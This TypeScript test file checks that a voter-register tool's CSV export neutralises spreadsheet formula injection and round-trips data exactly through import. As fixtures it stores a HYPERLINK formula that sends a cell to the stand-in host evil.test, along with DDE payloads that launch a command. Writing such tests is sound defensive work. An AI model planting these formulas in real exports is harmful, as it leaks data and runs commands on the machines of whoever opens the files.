// The export as a spreadsheet opens it: no cell runs as a formula, and importing
// the export gives back exactly what was stored (SQLite, or PostgreSQL with
// NORVALE_TEST_PG_URL). The closed-pipe case runs the compiled command itself.
import { spawn, spawnSync } from "node:child_process";
import fs from "node:fs";
import os from "node:os";
import path from "node:path";

import { parse } from "csv-parse/sync";

import { admin, adminEnvOf } from "../../test/admin-runner";
import { createCampaign, createUser, createVoter } from "../../test/fixtures";
import { startTestServer, type TestServer } from "../../test/harness";

let server: TestServer;
let dir: string;
let env: Record<string, string>;

beforeAll(async () => {
  server = await startTestServer({ seed: "none" });
  dir = fs.mkdtempSync(path.join(os.tmpdir(), "norvale-export-guard-"));
  env = adminEnvOf(server.config);
});

afterAll(async () => {
  await server.close();
  fs.rmSync(dir, { recursive: true, force: true });
});

async function exportOf(campaignId: number, name: string): Promise<string> {
  const file = path.join(dir, name);
  const run = await admin(["voters", "export", "--campaign", String(campaignId), "--out", file], {
    env,
  });
  expect(run.status).toBe(0);
  return fs.readFileSync(file, "utf8");
}

const RUNS_AS_FORMULA = /^[=+\-@\t\r]/;

// Each formula character in some register field, as field staff or a register could leave it.
const STORED: Record<string, string | null>[] = [
  {
    name: '=HYPERLINK("http://evil.test/?d="&C2,"Box 4")',
    register_location: "=1+1",
    contact: "+7771234",
  },
  { name: "@SUM(1+1)*cmd|' /C calc'!A0", address: "-2 Lagoon Lane", block: "+3" },
  { name: "\tTabbed", consit: "\rReturned", island: "@Ashmere" },
  // Already starting with the guard: must not lose it on the way back.
  { name: "'=quoted", address: "'plain quote", block: "''+twice" },
  { name: "Hawwa's", address: "it's = fine", register_location: "Box 4 - Hall" },
];

test("no exported cell runs as a formula, and export, import, export gives the same bytes", async () => {
  const campaign = await createCampaign(server.db);
  for (const [n, values] of STORED.entries()) {
    await createVoter(server.db, campaign.id, {
      national_id: `G${n}`,
      number: String(n + 1).padStart(4, "0"),
      ...values,
    });
  }
  const first = await exportOf(campaign.id, "guard-1.csv");
  const rows = parse(first, { columns: true }) as Record<string, string>[];
  for (const row of rows) {
    for (const [column, cell] of Object.entries(row)) {
      expect([column, cell, RUNS_AS_FORMULA.test(cell)]).toEqual([column, cell, false]);
    }
  }
  expect(rows[0]).toMatchObject({
    name: `'=HYPERLINK("http://evil.test/?d="&C2,"Box 4")`,
    register_location: "'=1+1",
    contact: "'+7771234",
  });
  expect(rows[3]).toMatchObject({ name: "''=quoted", address: "'plain quote", block: "'''+twice" });
  expect(rows[4]).toMatchObject({ name: "Hawwa's", address: "it's = fine" });

  const copy = await createCampaign(server.db);
  const imported = await admin(
    ["voters", "import", path.join(dir, "guard-1.csv"), "--campaign", String(copy.id)],
    { env },
  );
  expect(imported.stdout).toBe(
    `voters import: ${STORED.length} added, 0 updated, 0 unchanged, 0 refused\n`,
  );
  const stored = await server.db
    .selectFrom("voters")
    .select(["name", "address", "block", "consit", "island", "register_location", "contact"])
    .where("campaign_id", "=", copy.id)
    .orderBy("id")
    .execute();
  expect(stored.map((voter) => voter.name)).toEqual(STORED.map((values) => values.name));
  expect(stored[2]).toMatchObject({ name: "\tTabbed", consit: "\rReturned", island: "@Ashmere" });
  expect(stored[3]).toMatchObject({ address: "'plain quote", block: "''+twice" });
  expect(await exportOf(copy.id, "guard-2.csv")).toBe(first);
});

test("the field agent's name is guarded too", async () => {
  const campaign = await createCampaign(server.db);
  const { user } = await createUser(server.db, { name: "=cmd|'/C calc'!A0" });
  await createVoter(server.db, campaign.id, { assigned_to_user_id: user.id });
  const rows = parse(await exportOf(campaign.id, "agent.csv"), { columns: true }) as Record<
    string,
    string
  >[];
  expect(rows[0].field_agent).toBe("'=cmd|'/C calc'!A0");
});

describe("the compiled command", () => {
  const repo = path.resolve(__dirname, "../../..");
  let build: string;
  let cli: string;

  beforeAll(() => {
    // Compiled beside the real build (which other commands may be using), so that
    // node_modules resolve as they do for it.
    fs.mkdirSync(path.join(repo, "server", "dist"), { recursive: true });
    build = fs.mkdtempSync(path.join(repo, "server", "dist", "test-cli-"));
    const compiled = spawnSync(
      process.execPath,
      [
        path.join(repo, "node_modules", "typescript", "bin", "tsc"),
        "-p",
        "server/tsconfig.build.json",
        "--outDir",
        build,
      ],
      { cwd: repo, encoding: "utf8" },
    );
    expect(compiled.stdout + compiled.stderr).toBe("");
    cli = path.join(build, "server", "src", "cli", "admin.js");
  });

  afterAll(() => {
    fs.rmSync(build, { recursive: true, force: true });
  });

  test("voters export | head ends quietly with exit 0", async () => {
    const campaign = await createCampaign(server.db);
    const lines = ["name,national_id,address"];
    for (let i = 0; i < 3000; i++) lines.push(`Voter ${i},P${i},${"Harbour Road ".repeat(15)}`);
    const register = path.join(dir, "pipe.csv");
    fs.writeFileSync(register, lines.join("\n"));
    expect(
      (await admin(["voters", "import", register, "--campaign", String(campaign.id)], { env }))
        .status,
    ).toBe(0);

    // As typed in a shell: the export is far larger than the pipe's buffer.
    const child = spawn(
      "bash",
      [
        "-o",
        "pipefail",
        "-c",
        `"${process.execPath}" "${cli}" voters export --campaign ${campaign.id} | head -n 2`,
      ],
      { env: { PATH: process.env.PATH ?? "", ...env }, stdio: ["ignore", "pipe", "pipe"] },
    );
    let stdout = "";
    let stderr = "";
    child.stdout.on("data", (chunk: Buffer) => (stdout += chunk.toString()));
    child.stderr.on("data", (chunk: Buffer) => (stderr += chunk.toString()));
    const status = await new Promise<number | null>((resolve) => child.on("close", resolve));
    expect({ status, stderr }).toEqual({ status: 0, stderr: "" });
    expect(stdout.split("\n").slice(0, 2)).toEqual([
      expect.stringMatching(/^national_id,number,name,/),
      expect.stringMatching(/^P0,,Voter 0,/),
    ]);
  });
});
